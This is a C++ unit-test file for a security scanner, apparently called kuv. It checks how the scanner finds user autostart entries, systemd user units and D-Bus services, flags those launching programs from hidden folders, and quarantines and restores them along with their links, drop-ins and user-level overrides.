    // packages must not carry the mark.
    std::vector<fs::path> user_folders;
    for (const auto& f : s.user.unit_folders)
        if (f.user) user_folders.push_back(f.path);
    EXPECT_EQ(user_folders,
              (std::vector<fs::path>{"/h/.config/systemd/user.control", "/h/.config/systemd/user",
                                     "/h/.local/share/systemd/user"}));
    EXPECT_EQ(s.user.search_path, (std::vector<fs::path>{"/usr/bin", "/bin"}));

    s = default_launch_agent_sources(
        MapEnvironment(Vars{{"HOME", "/h"}, {"XDG_CONFIG_HOME", "/c"}}));
    EXPECT_EQ(s.user.autostart_folder, fs::path("/c/autostart"));
    // A relative XDG_CONFIG_HOME is ignored, so the result is the same as if the variable were not
    // set.
    s = default_launch_agent_sources(
        MapEnvironment(Vars{{"HOME", "/h"}, {"XDG_CONFIG_HOME", "c"}}));
    EXPECT_EQ(s.user.autostart_folder, fs::path("/h/.config/autostart"));
    // Without HOME the whole user part stays empty, even the system autostart folders, whose paths
    // do not depend on it.
    s = default_launch_agent_sources(MapEnvironment(Vars{}));
    EXPECT_FALSE(s.user.autostart_folder);
    EXPECT_TRUE(s.user.unit_folders.empty());
    EXPECT_TRUE(s.user.system_autostart_folders.empty());
}

TEST(ScanUserAutostart, SentinelSourcesNameEveryPlaceTheScanReads) {
    using Vars = std::map<std::string, std::string>;
    // The entry rel is relative and names no place. The absolute /etc/a is the one configuration
    // folder that remains.
    const auto sources = sentinel_sources(MapEnvironment(Vars{
        {"HOME", "/h"}, {"XDG_RUNTIME_DIR", "/run/user/7"}, {"XDG_CONFIG_DIRS", "/etc/a:rel"}}));
    // Reduces each source to one word: a file, a folder by itself, or a tree where the folders
    // below it count too. Unit folders are trees because their links and drop-ins lie in
    // subfolders such as default.target.wants.
    std::map<std::string, std::string> kinds;
    for (const auto& s : sources)
        kinds[s.path.string()] = !s.is_folder ? "file" : s.with_children ? "tree" : "folder";
    // Holds just part of the sources, so a further source does not fail the test; each one named
    // here must be present with the right kind.
    const std::map<std::string, std::string> expected_part = {
        {"/h/Library/LaunchAgents", "folder"},
        {"/h/.config/autostart", "folder"},
        {"/etc/a/autostart", "folder"},
        {"/h/.config/systemd/user", "tree"},
        {"/run/user/7/systemd/user.control", "tree"},
        {"/run/user/7/systemd/user", "tree"},
        {"/usr/lib/systemd/user", "tree"},
        {"/h/.config/environment.d", "folder"},
        {"/h/.config/systemd/user.conf", "file"},
        {"/h/.config/systemd/user.conf.d", "folder"},
        {"/h/.local/share/dbus-1/services", "folder"},
        {"/run/user/7/dbus-1/services", "folder"},
    };
    for (const auto& [path, kind] : expected_part) {
        const auto it = kinds.find(path);
        // This has to be ASSERT, since the iterator is dereferenced next.
        ASSERT_NE(it, kinds.end()) << path;
        EXPECT_EQ(it->second, kind) << path;
    }
    EXPECT_FALSE(kinds.contains("/etc/xdg/autostart"));  // XDG_CONFIG_DIRS replaces it
}

TEST(QuarantineSecurityCommand, MovesAndRestoresAnAutostartEntryAndAUnit) {
    test::TempDir home;
    const fs::path bin = home / "bin";
    // This program lies in a hidden folder, the next one in a per-user install place. That
    // difference alone decides which jobs are moved and which stays.
    make_executable(home / ".agent/agent");
    make_executable(home / ".local/bin/tool");
    const fs::path entry = home / ".config/autostart/agent.desktop";
    const fs::path kept = home / ".config/autostart/kept.desktop";
    const fs::path unit = home / ".config/systemd/user/agent.service";
    test::write_file(
        entry, "[Desktop Entry]\nName=Agent\nExec=" + (home / ".agent/agent").string() + "\n");
    test::write_file(kept, "[Desktop Entry]\nExec=" + (home / ".local/bin/tool").string() + "\n");
    test::write_file(unit, "[Service]\nExecStart=%h/.agent/agent --serve\n");
    fs::create_directories(home / ".config/systemd/user/default.target.wants");
    // The link makes the unit start at login. Without it a program in a hidden folder would be
    // kept, and the test would find one item instead of two.
    fs::create_symlink(unit, home / ".config/systemd/user/default.target.wants/agent.service");

    // XDG_CONFIG_HOME is passed empty so that the configuration folder follows from HOME, where
    // the files above were written.
    const std::map<std::string, std::string> env = {{"HOME", home.path().string()},
                                                    {"USERPROFILE", ""},
                                                    {"XDG_CONFIG_HOME", ""},
                                                    {"PATH", bin.string()}};
    // targetDir does not point at the folders with the jobs; the security items are found through
    // HOME.
    const auto scan = test::run_kuv(
        {"call", "kuv_scan", "{\"targetDir\":\"" + (home / "bin").string() + "\"}"}, "", env);
    ASSERT_EQ(scan.exit_code, 0) << scan.err;
    const Json items = Json::parse(scan.out)["security_items"];
    // ASSERT, because the lines below index the first two items. They also rely on the autostart
    // entry being listed before the unit.
    ASSERT_EQ(items.size(), 2u) << items.dump();
    EXPECT_EQ(items[0]["label"], "Agent");
    EXPECT_EQ(items[0]["plist_path"], entry.string());
    EXPECT_EQ(items[0]["threat_level"], "Malicious");
    EXPECT_EQ(items[1]["label"], "agent.service");

    const auto moved = test::run_kuv({"call", "kuv_quarantine_security"}, "", env);
    ASSERT_EQ(moved.exit_code, 0) << moved.err;
    // The command prints how many jobs it moved: the entry and the unit, but not kept.desktop.
    EXPECT_EQ(moved.out, "2\n");
    EXPECT_FALSE(fs::exists(entry));
    EXPECT_FALSE(fs::exists(unit));
    EXPECT_TRUE(fs::exists(kept));

    const Json entries = Json::parse(test::run_kuv({"call", "kuv_quarantine_list"}, "", env).out);
    ASSERT_EQ(entries.size(), 2u);
    // The id from the listing is what restore takes to find an entry, so the list has to be read
    // before anything is put back.
    for (const auto& e : entries) {
        EXPECT_EQ(e["item_type"], "suspicious_launch_agent");
        const auto restored = test::run_kuv(
            {"call", "kuv_quarantine_restore", Json{{"id", e["id"]}}.dump()}, "", env);
        ASSERT_EQ(restored.exit_code, 0) << restored.err;
    }
    EXPECT_TRUE(fs::exists(entry));
    EXPECT_TRUE(fs::exists(unit));
}

TEST(QuarantineSecurityCommand, TakesAUnitsLinksAndDropInsAlongAndRestoresThemExactly) {
    test::TempDir home;
    make_executable(home / ".agent/agent");
    const fs::path units = home / ".config/systemd/user";
    // This service can be started in two ways: through its link in default.target.wants, and
    // through evil.timer, which by its name triggers the service called the same. Both have to be
    // cut when it is moved.
    test::write_file(units / "evil.service", "[Service]\nExecStart=%h/.agent/agent --serve\n");
    test::write_file(units / "evil.service.d/override.conf", "[Service]\nEnvironment=A=1\n");
    test::write_file(units / "evil.timer", "[Timer]\nOnCalendar=daily\n");
    test::write_file(units / "agent@.service", "[Service]\nExecStart=%h/.agent/agent %i\n");
    test::write_file(units / "kept.service", "[Service]\nExecStart=/bin/true\n");
    fs::create_directories(units / "default.target.wants");
    fs::create_directories(units / "timers.target.wants");
    fs::create_symlink("../evil.service", units / "default.target.wants/evil.service");
    // An absolute link, while the other three are relative, so both forms are covered.
    fs::create_symlink(units / "evil.timer", units / "timers.target.wants/evil.timer");
    fs::create_symlink("../agent@.service", units / "default.target.wants/agent@one.service");
    fs::create_symlink("../kept.service", units / "default.target.wants/kept.service");
    // Taken before anything is moved; the test ends by comparing the restored folder with it.
    const std::string before = test::tree_text(units);
    // Counts links whose target is gone. is_symlink looks at the link itself while exists follows
    // it, so a link for which exists is false points nowhere. The error code keeps a failed lookup
    // from throwing.
    const auto dangling = [&] {
        int count = 0;
        for (const auto& entry : fs::recursive_directory_iterator(units)) {
            std::error_code ec;
            if (entry.is_symlink() && !fs::exists(entry.path(), ec)) ++count;
        }
        return count;
    };

    const std::map<std::string, std::string> env = {{"HOME", home.path().string()},
                                                    {"USERPROFILE", ""},
                                                    {"XDG_CONFIG_HOME", ""},
                                                    {"XDG_RUNTIME_DIR", ""},
                                                    {"PATH", (home / "bin").string()}};
    const auto moved = test::run_kuv({"call", "kuv_quarantine_security"}, "", env);
    ASSERT_EQ(moved.exit_code, 0) << moved.err;
    // Two jobs, not one for each path: the drop-in folder and the links are counted with the unit
    // they belong to.
    EXPECT_EQ(moved.out, "2\n");
    // Nothing of either job is left to start, and nothing dangles.
    EXPECT_EQ(dangling(), 0);
    // symlink_status looks at the link itself. A plain exists would follow a leftover link to its
    // moved target and report it as gone.
    for (const char* gone : {"evil.service", "evil.service.d", "default.target.wants/evil.service",
                             "timers.target.wants/evil.timer", "agent@.service",
                             "default.target.wants/agent@one.service"})
        EXPECT_FALSE(fs::exists(fs::symlink_status(units / gone))) << gone;
    // The timer's file stays in place; just its link under timers.target.wants went along with the
    // service, so the timer is no longer enabled.
    for (const char* kept : {"evil.timer", "kept.service", "default.target.wants/kept.service"})
        EXPECT_TRUE(fs::exists(fs::symlink_status(units / kept))) << kept;

    const Json entries = Json::parse(test::run_kuv({"call", "kuv_quarantine_list"}, "", env).out);
    ASSERT_EQ(entries.size(), 2u);
    std::set<std::string> originals;
    for (const auto& e : entries) {
        // Only the two unit files appear as entries. Drop-ins and links have no entry of their
        // own, so restoring a unit has to bring them back.
        originals.insert(e["original_path"].get<std::string>());
        const auto restored = test::run_kuv(
            {"call", "kuv_quarantine_restore", Json{{"id", e["id"]}}.dump()}, "", env);
        ASSERT_EQ(restored.exit_code, 0) << restored.err;
    }
    EXPECT_EQ(originals, (std::set<std::string>{(units / "evil.service").string(),
                                                (units / "agent@.service").string()}));
    // Equality with the snapshot asks for more than the two units: the drop-in and the three links
    // that were removed have to be back as well.
    EXPECT_EQ(test::tree_text(units), before);
    EXPECT_EQ(dangling(), 0);
}

TEST(TurnOff, IsDecidedByTheFolderTheJobFileLiesIn) {
    // No file is created here: turn_off_for is given just paths, and these sources say which
    // folder belongs to whom.
    UserAutostartSources sources;
    sources.autostart_folder = "/h/.config/autostart";
    sources.system_autostart_folders = {"/etc/xdg/autostart", "/opt/xdg/autostart"};
    sources.unit_folders = default_unit_folders("/h/.config", "/h/.local/share", "/run/user/7");
    using K = UserOverride::Kind;
    struct Case {
        JobSource source;
        fs::path file;
        std::string unit;
        std::optional<std::pair<K, fs::path>> turn_off;
    };
    // A job from a system folder is turned off by something of the same name in the user's own
    // folder: /etc/xdg/autostart/a.desktop by a hidden entry at /h/.config/autostart/a.desktop,
    // and a unit by a mask link. A job in the user's own or the runtime folder gives nothing, and
    // neither does a D-Bus service or a launchd job.
    for (const auto& c : std::vector<Case>{
             {JobSource::AutostartEntry, "/etc/xdg/autostart/a.desktop", "",
              std::pair{K::HiddenEntry, fs::path("/h/.config/autostart/a.desktop")}},
             {JobSource::AutostartEntry, "/opt/xdg/autostart/b.desktop", "",
              std::pair{K::HiddenEntry, fs::path("/h/.config/autostart/b.desktop")}},
             {JobSource::AutostartEntry, "/h/.config/autostart/a.desktop", "", std::nullopt},
             {JobSource::UserUnit, "/etc/systemd/user/s.service", "s.service",
              std::pair{K::MaskLink, fs::path("/h/.config/systemd/user/s.service")}},
             {JobSource::UserUnit, "/usr/lib/systemd/user/s.service", "s.service",
              std::pair{K::MaskLink, fs::path("/h/.config/systemd/user/s.service")}},
             {JobSource::UserUnit, "/h/.config/systemd/user/s.service", "s.service", std::nullopt},
             {JobSource::UserUnit, "/run/user/7/systemd/user/s.service", "s.service", std::nullopt},
             // A drop-in is the user's own; the unit under it is not what is turned off.
             {JobSource::UserUnit, "/h/.config/systemd/user/s.service.d/x.conf", "s.service",
              std::nullopt},
             {JobSource::DbusService, "/etc/xdg/autostart/a.service", "", std::nullopt},
             {JobSource::LaunchdJob, "/Library/LaunchAgents/a.plist", "", std::nullopt}}) {
        SCOPED_TRACE(c.file.string());
        LaunchAgentRecord record;
        record.source = c.source;
        record.plist_file = c.file;
        record.unit_name = c.unit;
        const auto got = turn_off_for(record, sources);
        // Compares presence first, so that both sides hold a value when the pair is compared
        // below.
        ASSERT_EQ(got.has_value(), c.turn_off.has_value());
        if (got) {
            EXPECT_EQ(std::pair(got->kind, got->path), *c.turn_off);
        }
    }
    // Without a folder of the user's own there is nowhere to turn it off.
    sources.autostart_folder.reset();
    LaunchAgentRecord record;
    record.source = JobSource::AutostartEntry;
    record.plist_file = "/etc/xdg/autostart/a.desktop";
    EXPECT_FALSE(turn_off_for(record, sources));
}

TEST(QuarantineSecurityCommand, TurnsAnAdministratorsEntryOffForTheUserAndRestoreTurnsItOn) {
    test::TempDir home;
    make_executable(home / ".agent/agent");
    // XDG_CONFIG_DIRS is set to the xdg folder below, which makes this an administrator's entry
    // without any need to write under /etc.
    const fs::path system = home / "xdg/autostart/agent.desktop";
    const fs::path user = home / ".config/autostart/agent.desktop";
    const std::string entry_text =
        "[Desktop Entry]\nName=Agent\nExec=" + (home / ".agent/agent").string() + "\n";
    test::write_file(system, entry_text);
    const std::map<std::string, std::string> env = {
        {"HOME", home.path().string()}, {"USERPROFILE", ""},
        {"XDG_CONFIG_HOME", ""},        {"XDG_CONFIG_DIRS", (home / "xdg").string()},
        {"XDG_RUNTIME_DIR", ""},        {"PATH", (home / "bin").string()}};
    // Runs a fresh scan at each call and returns the paths it reports. The test calls it before
    // the change, after it and after the restore.
    const auto flagged = [&] {
        const auto scan = test::run_kuv(
            {"call", "kuv_scan", "{\"targetDir\":\"" + (home / "bin").string() + "\"}"}, "", env);
        // EXPECT and not ASSERT: a failed ASSERT returns without a value, which does not compile
        // in a lambda that returns one.
        EXPECT_EQ(scan.exit_code, 0) << scan.err;
        const Json report = Json::parse(scan.out);
        Json paths = Json::array();
        for (const auto& item : report["security_items"])
            paths.push_back(item["plist_path"]);
        return paths;
    };
    ASSERT_EQ(flagged(), Json::array({system.string()}));

    // Said beforehand: the file stays, and what turns it off for the person.
    const auto plan = test::run_kuv({"call", "kuv_security_plan"}, "", env);
    ASSERT_EQ(plan.exit_code, 0) << plan.err;
    const Json job = Json::parse(plan.out)["jobs"][0];
    EXPECT_EQ(job["plist_path"], system.string());
    // The plan names the user's file before it exists, and unit is null because a desktop entry is
    // not a systemd unit.
    EXPECT_EQ(job["override"], user.string());
    EXPECT_TRUE(job["unit"].is_null());

    const auto moved = test::run_kuv({"call", "kuv_quarantine_security"}, "", env);
    ASSERT_EQ(moved.exit_code, 0) << moved.err;
    EXPECT_EQ(moved.out, "1\n");
    // The administrator's file keeps its content. What the command did is write a file of the same
    // name into the user's folder, with Hidden set, and it still counts as one job in the output.
    EXPECT_EQ(test::read_file(system), entry_text);
    const auto hidden = parse_desktop_entry(test::read_file(user));
    ASSERT_TRUE(hidden);
    EXPECT_TRUE(hidden->hidden);
    // The administrator's file is still there, but the user's file of the same name overrides it,
    // so the scan has nothing to report.
    EXPECT_EQ(flagged(), Json::array());

    const Json entries = Json::parse(test::run_kuv({"call", "kuv_quarantine_list"}, "", env).out);
    ASSERT_EQ(entries.size(), 1u);
    // The entry goes by the administrator's path, although that file stayed where it was. The
    // override appears in the details of the restore.
    EXPECT_EQ(entries[0]["original_path"], system.string());
    // With details set, restore answers in JSON that names both the restored path and the
    // override.
    const auto restored = test::run_kuv({"call", "kuv_quarantine_restore",
                                         Json{{"id", entries[0]["id"]}, {"details", true}}.dump()},
                                        "", env);
    ASSERT_EQ(restored.exit_code, 0) << restored.err;
    const Json details = Json::parse(restored.out);
    EXPECT_EQ(details["restored"], system.string());
    EXPECT_EQ(details["override"], user.string());
    // Undoing this job means removing the override, not moving a file back. The status of the path
    // itself is checked, so a leftover link would be noticed too.
    EXPECT_FALSE(fs::exists(fs::symlink_status(user)));
    EXPECT_EQ(test::read_file(system), entry_text);
    // The job is reported again, which shows that restore brought back the state from before and
    // not just the files.
    EXPECT_EQ(flagged(), Json::array({system.string()}));
}

}  // namespace
}  // namespace kuv
